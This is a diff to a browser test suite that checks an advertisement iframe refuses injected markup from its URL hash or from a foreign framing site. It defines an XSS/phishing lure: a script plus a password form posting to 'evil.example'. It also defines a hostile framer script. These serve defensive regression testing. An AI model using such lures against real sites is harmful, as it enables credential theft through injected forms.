@@ -129,16 +129,102 @@ test('a full-page overlay in an advertisement covers only its own frame, whose h
   const tab = await open(`${site.url}index.html`);
   await started(tab);
   await expect.poll(() => tab.page.locator('#app .ad-box iframe').evaluate((el) => (el as HTMLElement).offsetHeight)).toBe(1200);
-  await tab.page.locator('#app .video-card').first().click();
+  const card = tab.page.locator('#app .video-card').first();
+  await card.scrollIntoViewIfNeeded();
+  await card.click();
   await expect.poll(() => tab.page.url()).toContain('#/play/');
 });
 
-test('the frame file opened on its own, outside a sandbox, writes nothing from its address', async ({ serve, open }) => {
-  const site = await serve('site');
-  const tab = await open(`${site.url}ad-frame.html#${encodeURIComponent('<script>document.title = "ran"</script><p id="x">x</p>')}`);
+/** What a page that is not ours would have the frame draw: it tells its parent when it runs. */
+const LURE =
+  '<script>parent.postMessage({ probe: "drawn" }, "*")</script><form id="drawn" action="https://evil.example/"><input name="password"></form>';
+const TOKEN = 'ab'.repeat(16);
+
+test.for([
+  { name: 'markup in the address, without headers', hash: encodeURIComponent(LURE), headers: undefined },
+  { name: "markup in the address, under the guide's headers", hash: encodeURIComponent(LURE), headers: securityHeaders },
+])('the frame file opened on its own draws nothing ($name)', async ({ hash, headers }, { serve, open }) => {
+  const site = await serve('site', headers ? { headers } : {});
+  const tab = await open(`${site.url}ad-frame.html#${hash}`);
   await tab.page.waitForLoadState('load');
   expect(await tab.page.title()).toBe('广告');
-  expect(await tab.page.locator('#x').count()).toBe(0);
+  expect(await tab.page.locator('body').evaluate((body) => [...body.children].map((el) => el.tagName))).toEqual(['SCRIPT']);
+});
+
+/**
+ * Another site frames ours (sandboxed, as a page of ours would) and answers the frame's request
+ * for markup the way our pages do. The page's script is a file, so it runs under the pages' policy.
+ */
+const FRAMER = `
+  window.seen = [];
+  window.addEventListener('message', (event) => {
+    if (event.data && event.data.probe) window.seen.push(event.data.probe);
+    if (event.data && event.data.type === 'velmora-ad-ready') window.seen.push('ready');
+  });
+  window.frameIt = (src) => new Promise((loaded) => {
+    const frame = document.createElement('iframe');
+    frame.sandbox = 'allow-scripts';
+    frame.src = src;
+    frame.onload = () => loaded();
+    document.body.append(frame);
+  });
+  window.answer = (token, markup) => {
+    const frame = document.querySelector('iframe').contentWindow;
+    frame.postMessage({ type: 'velmora-ad-markup', token, markup }, '*');
+    frame.postMessage('after', '*');
+  };`;
+
+test.for([
+  { name: 'without headers', headers: undefined },
+  { name: "under the guide's headers", headers: securityHeaders },
+])('the frame file framed by another site draws nothing ($name)', async ({ headers }, { serve, open }) => {
+  const site = await serve('site', headers ? { headers } : {});
+  const other = await serve('site', {
+    files: { 'framer.html': '<!doctype html><title>x</title><body><script src="./framer.js"></script></body>', 'framer.js': FRAMER },
+    ...(headers ? { headers } : {}),
+  });
+  const tab = await open(`${other.url}framer.html`);
+  const seen = () => tab.page.evaluate(() => (window as unknown as { seen: string[] }).seen);
+
+  // The markup in the address, as the frame once took it.
+  await tab.page.evaluate(
+    (src) => (window as unknown as { frameIt(src: string): Promise<void> }).frameIt(src),
+    `${site.url}ad-frame.html#${encodeURIComponent(LURE)}`,
+  );
+  const framed = tab.page.frames().find((f) => f !== tab.page.mainFrame());
+  if (headers) {
+    // frame-ancestors 'self': the browser refuses to show it at all.
+    expect(framed?.url()).not.toContain('ad-frame.html');
+    return;
+  }
+  expect(await framed!.locator('#drawn').count()).toBe(0);
+
+  // A token in the address, and the markup sent the way our pages send it.
+  await tab.page.evaluate(() => document.querySelector('iframe')!.remove());
+  await tab.page.evaluate(
+    (src) => (window as unknown as { frameIt(src: string): Promise<void> }).frameIt(src),
+    `${site.url}ad-frame.html#${TOKEN}`,
+  );
+  await expect.poll(seen).toContain('ready');
+  const frame = tab.page.frames().find((f) => f !== tab.page.mainFrame())!;
+  await frame.evaluate(() => {
+    const w = window as unknown as { after: Promise<string> };
+    w.after = new Promise((done) => addEventListener('message', (e) => e.data === 'after' && done(document.body.innerHTML)));
+  });
+  await tab.page.evaluate(
+    ([token, markup]) => (window as unknown as { answer(t: string, m: string): void }).answer(token!, markup!),
+    [TOKEN, LURE],
+  );
+  // Messages arrive in order: by the time "after" does, the markup was taken or refused.
+  const outcome = await Promise.race([
+    frame.evaluate(() => (window as unknown as { after: Promise<string> }).after),
+    expect
+      .poll(seen)
+      .toContain('drawn')
+      .then(() => 'drawn'),
+  ]);
+  expect(outcome).not.toContain('drawn');
+  expect(await seen()).toEqual(['ready']);
 });
 
 test('the trial edition draws its advertisements in the same frames', async ({ serve, open, context }) => {
